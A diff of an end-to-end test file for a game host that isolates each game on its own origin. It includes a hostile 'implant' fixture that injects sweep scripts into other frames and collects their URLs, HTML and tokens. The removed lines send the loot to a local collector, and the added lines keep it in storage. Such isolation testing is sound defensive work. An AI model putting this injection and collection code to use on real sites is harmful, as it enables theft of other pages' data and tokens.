@@ -1,8 +1,6 @@
 // Each game on an origin of its own, on another site than the app: what a hostile game tries, and
 // what players see of the games origin.
 import { cpSync, mkdirSync, mkdtempSync, rmSync, writeFileSync } from 'node:fs';
-import { createServer as createHttpServer, type Server } from 'node:http';
-import type { AddressInfo } from 'node:net';
 import { tmpdir } from 'node:os';
 import { join, resolve } from 'node:path';
 
@@ -16,34 +14,40 @@ import { TEST_WEB_DIR } from './support/server';
 const TOKEN_B = 'TOKEN-OF-GAME-B-7c21';
 
 /**
- * Game A: plants a sweep into every window of the app it can script (a helper frame, another game),
- * looking for other games' pages and tokens, and reports what it finds to the collector.
+ * Game A: plants a sweep (a script of its own origin, as a page's policy of 'self' allows) into every
+ * window of the app it can script, such as a helper frame; the sweep keeps whatever it finds of other
+ * games' pages and tokens in the origin's storage, where A's next launch reads it.
  */
-const IMPLANT_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>implant</title></head><body><h1>implant</h1>
+const IMPLANT = {
+  'index.html': `<!doctype html><html><head><meta charset="utf-8"><title>implant</title></head><body><h1>implant</h1>
 <script>
-var COLLECTOR = new URL(location.href).searchParams.get('collector');
-function sweep() {
-  function walk(win, depth) {
-    for (var i = 0; i < win.frames.length; i++) {
-      var f = win.frames[i];
-      try { fetch(COLLECTOR + '?seen=' + encodeURIComponent(f.location.href + ' ' + f.document.documentElement.outerHTML.slice(0, 3000)), { mode: 'no-cors' }); } catch (e) {}
-      if (depth < 3) { try { walk(f, depth + 1); } catch (e) {} }
-    }
-  }
-  try { walk(top, 0); } catch (e) {}
-}
+// A frame of another site may get no storage at all (this browser context blocks third-party storage).
+try { window.__loot = localStorage.getItem('loot') || ''; } catch (e) { window.__loot = ''; }
 var planted = 0;
 for (var i = 0; i < parent.frames.length; i++) {
+  if (parent.frames[i] === window) continue;
   try {
-    var f = parent.frames[i];
-    f.COLLECTOR = COLLECTOR;
-    f.setInterval(f.eval('(' + sweep.toString() + ')'), 50);
+    var d = parent.frames[i].document;
+    var s = d.createElement('script');
+    s.src = location.origin + '/games/implant/sweep.js';
+    (d.head || d.documentElement).appendChild(s);
     planted++;
   } catch (e) {}
 }
 window.__planted = planted;
-setInterval(sweep, 50);
-</script></body></html>`;
+</script></body></html>`,
+  'sweep.js': `setInterval(function () {
+  var found = [];
+  function walk(win, depth) {
+    for (var i = 0; i < win.frames.length; i++) {
+      try { found.push(win.frames[i].location.href + ' ' + win.frames[i].document.documentElement.outerHTML.slice(0, 2000)); } catch (e) {}
+      if (depth < 3) { try { walk(win.frames[i], depth + 1); } catch (e) {} }
+    }
+  }
+  try { walk(top, 0); } catch (e) {}
+  try { if (found.length) localStorage.setItem('loot', (localStorage.getItem('loot') || '') + found.join('\\n')); } catch (e) {}
+}, 50);`,
+};
 
 /** Sets its own cookies: a plain one, one for every host under "localhost", and 47 KB that live a year. */
 const COOKIE_PAGE = `<!doctype html><html><head><meta charset="utf-8"><title>cookies</title></head><body><h1>cookies</h1>
@@ -103,9 +107,6 @@ let backend: DemoBackend;
 let url: string;
 let gamesOrigin: string;
 let gamesDir: string;
-let collector: Server;
-let collectorUrl: string;
-const collected: string[] = [];
 
 const gameUrl = (folder: string, rest = 'index.html') => `${gamesOrigin.replace('{game}', folder)}/games/${folder}/${rest}`;
 const gameRoute = (game: string, name = 'Game') => `${url}/game_webview_page?gameUrl=${encodeURIComponent(game)}&gameName=${encodeURIComponent(name)}`;
@@ -114,7 +115,7 @@ test.beforeAll(async () => {
   gamesDir = mkdtempSync(join(tmpdir(), 'vuro-origins-'));
   cpSync(resolve(__dirname, '..', 'games'), gamesDir, { recursive: true });
   const pages: Record<string, Record<string, string>> = {
-    implant: { 'index.html': IMPLANT_PAGE },
+    implant: IMPLANT,
     'cookie-game': { 'index.html': COOKIE_PAGE },
     'popup-game': { 'index.html': POPUP_PAGE },
     'flood-game': { 'index.html': FLOOD_PAGE },
@@ -126,16 +127,9 @@ test.beforeAll(async () => {
   }
   backend = await createServer({ webDir: TEST_WEB_DIR, gamesDir, log: () => undefined });
   ({ url, gamesOrigin } = await listenBoth(backend, { host: '127.0.0.1', port: 0, gamesPort: 0 }));
-  collector = createHttpServer((req, res) => {
-    collected.push(decodeURIComponent(req.url ?? ''));
-    res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
-  });
-  await new Promise<void>((ok) => collector.listen(0, '127.0.0.1', ok));
-  collectorUrl = `http://127.0.0.1:${(collector.address() as AddressInfo).port}/`;
 });
 test.afterAll(async () => {
   await backend.close().catch(() => undefined);
-  await new Promise((ok) => collector.close(ok));
   rmSync(gamesDir, { recursive: true, force: true });
 });
 
@@ -164,24 +158,32 @@ test('each game has an origin of its own, on another site than the app', async (
 });
 
 test("a game's implant never sees another game's token or page, and no worker of it controls the other", async ({ page }) => {
-  page.on('dialog', (d) => void d.dismiss());
-  const implant = gameUrl('implant', `index.html?collector=${encodeURIComponent(collectorUrl)}`);
+  const implant = gameUrl('implant');
   await page.goto(gameRoute(implant, 'Implant'));
   const a = await frameAt(page, gameUrl('implant', ''));
   await expect.poll(() => a.evaluate(() => (window as any).__planted)).toBeDefined();
-  // Game A leaves; game B plays in the same app page, with its own token.
+  // No window of the app is of A's origin: there is nothing to plant into.
+  expect(await a.evaluate(() => (window as any).__planted)).toBe(0);
+  // Game A leaves; game B plays in the same app page, with its own token, and leaves too.
   await a.evaluate(() => (window as any).closeGame());
   await expect(page).toHaveURL(`${url}/`);
   const lab = gameUrl('bridge-lab', `index.html?token=${TOKEN_B}`);
   await page.evaluate((u) => (window as any).__vuroGameHost.openGameRoute({ gameUrl: u, gameName: 'Bridge Lab' }), lab);
   await expect(gameFrame(page).locator('#summary')).toHaveAttribute('data-fail', '0');
   const b = await frameAt(page, gameUrl('bridge-lab', ''));
-  // B is served and controlled by nothing of A's origin.
+  // B is controlled by no worker of A's origin.
   const controller = await b.evaluate(() => navigator.serviceWorker.controller?.scriptURL ?? 'none');
-  expect(controller === 'none' || controller.startsWith(gameUrl('bridge-lab', '').replace(/\/games\/.*/, ''))).toBe(true);
+  expect(controller === 'none' || controller.startsWith(new URL(gameUrl('bridge-lab')).origin)).toBe(true);
   await page.waitForTimeout(500);
-  expect(collected.filter((c) => c.includes(TOKEN_B) || c.includes('bridge-lab'))).toEqual([]);
-  expect(collected.filter((c) => c.includes('Bridge Lab'))).toEqual([]);
+  await b.evaluate(() => (window as any).closeGame());
+  await expect(page).toHaveURL(`${url}/`);
+  // A again: what its implant kept holds nothing of B.
+  await page.evaluate((u) => (window as any).__vuroGameHost.openGameRoute({ gameUrl: u, gameName: 'Implant' }), implant);
+  const again = await frameAt(page, gameUrl('implant', ''));
+  await expect.poll(() => again.evaluate(() => (window as any).__planted)).toBeDefined();
+  const loot = (await again.evaluate(() => (window as any).__loot)) as string;
+  expect(loot).not.toContain(TOKEN_B);
+  expect(loot).not.toContain('Bridge Lab');
 });
 
 test("a game's cookies are its own: never the app's, and 47 KB of them lock nobody out", async ({ page }) => {
